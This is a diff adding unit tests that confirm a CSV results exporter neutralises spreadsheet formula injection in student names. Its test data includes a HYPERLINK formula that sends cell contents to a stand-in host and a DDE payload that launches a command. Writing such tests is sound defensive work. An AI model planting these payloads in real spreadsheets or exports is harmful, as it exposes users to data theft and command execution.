@@ -5,6 +5,7 @@ import { afterEach, describe, expect, it } from 'vitest';
 import type { ClassManifest, Take } from '../common/types';
 import { DAY_MS } from './common/expiry';
 import { classValidityDays } from './link-commands';
+import { parse } from 'csv-parse/sync';
 import { csvCell, resultsCsv } from './results-csv';
 import { prepareFiles, resolveTakeFile, studentJobs } from './take-files';
 
@@ -131,8 +132,42 @@ describe('results file', () => {
     ['dos\nlíneas', '"dos\nlíneas"'],
     ['cr\r', '"cr\r"'],
     [3, '3'],
+    ['Ana-María', 'Ana-María'],
+    ['Ana @ club', 'Ana @ club'],
   ])('csvCell(%j) = %j', (value, expected) => {
     expect(csvCell(value)).toBe(expected);
+  });
+
+  const formulas = [
+    '=HYPERLINK("http://malo.example/?x="&A1,"Ver")',
+    '+cmd|\' /C calc\'!A0',
+    '-2+3',
+    '@SUM(1+1)',
+    '\t=1+1',
+    '\r=1+1',
+    '=1+1,2',
+  ];
+
+  it.each(formulas)('a name that a spreadsheet would run, %j, gets an apostrophe inside the quotes', (name) => {
+    expect(csvCell(name)).toBe(`"'${name.replace(/"/g, '""')}"`);
+  });
+
+  it('reads back through a real CSV reader: formulas are inert text, every other cell byte for byte', () => {
+    const done = (link: string) => ({ status: 'done' as const, link, filesUploaded: ['1.mp4'], filesPending: [], lastError: null });
+    const names = [...formulas, 'Pérez, Ana', 'Ana "la rápida"', 'dos\nlíneas', 'Beto'];
+    const m: ClassManifest = {
+      rootPath: '',
+      students: names,
+      createdAt: '',
+      takes: [],
+      upload: { status: 'done', students: Object.fromEntries(names.map((n, i) => [n, done(`http://s/d/${i}`)])) },
+    };
+    const rows = parse(resultsCsv(m), { relax_quotes: false }) as string[][];
+    expect(rows[0]).toEqual(['carpeta', 'link', 'cantidad_tomas']);
+    expect(rows.slice(1).map((r) => r[0])).toEqual(names.map((n) => (/^[=+\-@\t\r]/.test(n) ? `'${n}` : n)));
+    expect(rows.slice(1).map((r) => r[1])).toEqual(names.map((_, i) => `http://s/d/${i}`));
+    // No cell the reader hands a spreadsheet begins with a formula character.
+    for (const row of rows) for (const cell of row) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
   });
 
   it('lists done students with a link in class order, rows joined by CR LF', () => {
